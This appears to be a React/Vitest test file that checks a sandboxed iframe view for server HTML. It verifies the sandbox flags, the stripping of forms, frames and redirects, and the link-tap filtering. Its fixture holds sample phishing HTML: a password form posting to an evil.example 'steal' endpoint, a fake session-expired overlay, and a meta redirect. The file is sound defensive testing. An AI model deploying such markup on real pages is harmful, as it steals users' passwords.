/*
 * Checks three things apart: the attributes of the rendered iframe, the document string built for
 * it, and the decision taken on a tap. The string is parsed with `DOMParser` and searched as a
 * tree, so no frame has to load. Taps are hand-made events passed straight to the handler, with a
 * mock in place of the code that would open the link.
 */
import { render, screen } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';
import {
  handleServerHtmlTap,
  SERVER_HTML_SANDBOX,
  ServerHtmlView,
  serverHtmlDocument,
} from './server-html.view.tsx';

/** The server HTML of the attacks: a password form, a style on the body, a fixed cover. */
const ATTACKS =
  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw">' +
  '<button>Đăng nhập lại</button></form>' +
  '<style>body{background:red}</style>' +
  '<div style="position:fixed;inset:0;z-index:99999">Phiên đăng nhập đã hết hạn, nhập mật khẩu</div>' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
  '<iframe src="https://evil.example/"></iframe>' +
  '<p>Ưu đãi <a href="https://ruvo.example.vn/uu-dai">xem</a></p>';

describe('server HTML view', () => {
  it('shows the HTML only in a frame that runs no script, submits no form and navigates nothing', () => {
    render(<ServerHtmlView html={ATTACKS} testId="box" />);
    const frame = screen.getByTestId('box');
    expect(frame.tagName).toBe('IFRAME');
    const sandbox = frame.getAttribute('sandbox')?.split(/\s+/) ?? [];
    expect(sandbox).toEqual(SERVER_HTML_SANDBOX.split(' '));
    // The equality above follows the constant, so a flag added there would still pass it; this
    // list fails on these five whatever the constant says.
    for (const flag of [
      'allow-scripts',
      'allow-forms',
      'allow-top-navigation',
      'allow-popups',
      'allow-modals',
    ])
      expect(sandbox).not.toContain(flag);
    expect(frame.getAttribute('referrerpolicy')).toBe('no-referrer');
    expect(frame.hasAttribute('src')).toBe(false);
    // The app's own page is untouched by the HTML's style and boxes.
    expect(document.querySelector('form, input, style[data-from-server]')).toBeNull();
  });

  it('takes the forms, fields, frames and redirects out of the document', () => {
    const doc = new DOMParser().parseFromString(serverHtmlDocument(ATTACKS), 'text/html');
    expect(doc.querySelector('form, input, button, iframe, meta[http-equiv]')).toBeNull();
    expect(doc.body.textContent).toContain('Ưu đãi');
    expect(doc.querySelector('meta[name="referrer"]')?.getAttribute('content')).toBe('no-referrer');
  });

  it.each([
    ['<a href="tel:19001234">gọi</a>', ['tel:19001234']],
    ['<a href="mailto:cskh@ruvo.vn">thư</a>', ['mailto:cskh@ruvo.vn']],
    ['<a href="https://ruvo.example.vn/uu-dai">ưu đãi</a>', ['https://ruvo.example.vn/uu-dai']],
    ['<a href="sms:+8490">tin nhắn</a>', []],
    ['<a href="intent://x#Intent;end">ứng dụng</a>', []],
    ['<a>không có địa chỉ</a>', []],
  ])(
    'a tap on %s is never followed by the frame; it opens only http, https, tel and mailto',
    (markup, opened) => {
      const doc = new DOMParser().parseFromString(`<p>${markup}</p>`, 'text/html');
      const link = doc.querySelector('a')!;
      const event = new Event('click', { cancelable: true });
      // `target` is a read-only getter that stays null until an event is dispatched; an own
      // property shadows it, so the handler finds the link without a dispatch.
      Object.defineProperty(event, 'target', { value: link });
      const onLink = vi.fn();
      handleServerHtmlTap(event, onLink);
      expect(onLink.mock.calls.map((c) => c[0])).toEqual(opened);
      // An anchor without `href` does not match the handler's selector, so it returns before
      // `preventDefault`; the refused `sms:` and `intent:` links are still cancelled.
      if (link.hasAttribute('href')) expect(event.defaultPrevented).toBe(true);
    },
  );
});
